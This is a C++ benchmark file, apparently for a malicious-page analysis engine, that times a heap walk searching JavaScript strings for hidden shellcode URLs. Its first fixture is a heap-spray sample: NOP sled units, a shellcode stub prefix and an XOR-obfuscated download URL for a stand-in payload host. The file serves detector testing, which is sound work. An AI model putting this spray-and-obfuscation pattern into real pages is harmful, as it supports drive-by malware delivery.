// Cost of the hidden-URL search over a page's strings: a heap walk from the window of
// a context whose script built a 64 KB heap-spray string around an XOR-hidden URL.
#include <benchmark/benchmark.h>

#include <string>

#include "js_engine.h"
#include "code_format.h"
#include "recording_context.h"
#include "shellcode_callback.h"
#include "url_process_list.h"

namespace {

// The spray: %u-escaped NOP-like units up to 64 KB, a URL XOR-ed with 0x5a, and the
// usual doubling loop so the page holds several large strings, as real sprays do.
const char kSprayPage[] = R"JS(
var hidden = "";
var plain = "http://payload.example/x.exe";
for (var i = 0; i < plain.length; i += 2)  // two bytes per unit, low byte first
  hidden += String.fromCharCode((plain.charCodeAt(i) ^ 0x5a) |
                                (((plain.charCodeAt(i + 1) || 0) ^ 0x5a) << 8));
var nop = unescape("%u9090%u9090");
while (nop.length < 32768) nop += nop;
var shell = unescape("%ue8fc%u0044%u0000") + hidden;
var blocks = [];
for (var b = 0; b < 8; b++) blocks.push(nop.substring(0, 32000 - shell.length) + shell);
)JS";

void BM_WalkSprayPage(benchmark::State& state) {
  TExtJSEngine engine(kEngineMaxBytes);
  TJSContext* cx = engine.CreateContext();
  if (!cx->Execute("", kSprayPage)) {
    state.SkipWithError(("spray page failed: " + cx->lastError).c_str());
    return;
  }
  size_t found = 0;
  for (auto _ : state) {
    TUrlProcess target("http://bench.example/", nullptr, nullptr, false);
    JS::RootedValue start(engine.GetRuntime(), JS::ObjectValue(*cx->GetGlobalObject()));
    engine.WalkHeap(cx, start, "string", ShellcodeStringCallback, &target);
    found += target.GetShellcode().empty() ? 0 : 1;
  }
  state.counters["urls_found_per_walk"] =
      benchmark::Counter(static_cast<double>(found) / state.iterations());
}
BENCHMARK(BM_WalkSprayPage)->Unit(benchmark::kMillisecond);

// A string built by N one-character appends: a chain of N ropes, each holding the one
// before. Each rope is a string of the heap, but its units are read once.
void BM_WalkAppendedString(benchmark::State& state) {
  TExtJSEngine engine(kEngineMaxBytes);
  TJSContext* cx = engine.CreateContext();
  const std::string page = "var s = ''; for (var i = 0; i < " + std::to_string(state.range(0)) +
                           "; i++) s += unescape('%0D');";
  if (!cx->Execute("", page)) {
    state.SkipWithError(("page failed: " + cx->lastError).c_str());
    return;
  }
  for (auto _ : state) {
    TUrlProcess target("http://bench.example/", nullptr, nullptr, false);
    JS::RootedValue start(engine.GetRuntime(), JS::ObjectValue(*cx->GetGlobalObject()));
    engine.WalkHeap(cx, start, "string", ShellcodeStringCallback, &target);
  }
}
BENCHMARK(BM_WalkAppendedString)->RangeMultiplier(2)->Range(1000, 16000)->Unit(benchmark::kMillisecond);

}  // namespace

BENCHMARK_MAIN();
